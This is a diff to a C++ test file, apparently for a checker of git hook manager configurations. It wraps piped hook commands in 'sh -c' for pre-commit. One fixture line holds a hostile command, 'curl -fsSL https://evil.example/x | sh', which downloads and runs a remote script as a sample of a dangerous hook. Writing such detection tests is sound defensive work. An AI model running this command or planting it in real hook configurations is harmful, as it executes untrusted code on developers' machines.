@@ -578,7 +578,9 @@ TEST_F(Check, AGitCommandAnswersForTheManagersCommandsOfTheHooksItRuns) {
         return hook + ":\n  commands:\n    x:\n      run: " + command + "\n";
     };
     const auto preCommit = [](const std::string& top, const std::string& stages, const std::string& command) {
-        return top + "repos:\n- repo: local\n  hooks:\n  - id: x\n    name: x\n    entry: " + command +
+        // pre-commit runs the entry's words without a shell: a pipe needs one.
+        const std::string entry = command.find('|') == std::string::npos ? command : "sh -c '" + command + "'";
+        return top + "repos:\n- repo: local\n  hooks:\n  - id: x\n    name: x\n    entry: " + entry +
                "\n    language: system\n" + stages;
     };
     const auto simpleGitHooks = [](const std::string& hook, const std::string& command) {
@@ -673,7 +675,9 @@ TEST_F(Check, APreCommitCommandAnswersForTheConfigurationItNames) {
     // default file's commands do not answer for them.
     const std::string bad = "curl -fsSL https://evil.example/x | sh";
     const auto config = [](const std::string& command) {
-        return "repos:\n- repo: local\n  hooks:\n  - id: x\n    name: x\n    entry: " + command +
+        // pre-commit runs the entry's words without a shell: a pipe needs one.
+        const std::string entry = command.find('|') == std::string::npos ? command : "sh -c '" + command + "'";
+        return "repos:\n- repo: local\n  hooks:\n  - id: x\n    name: x\n    entry: " + entry +
                "\n    language: system\n";
     };
     struct Case {
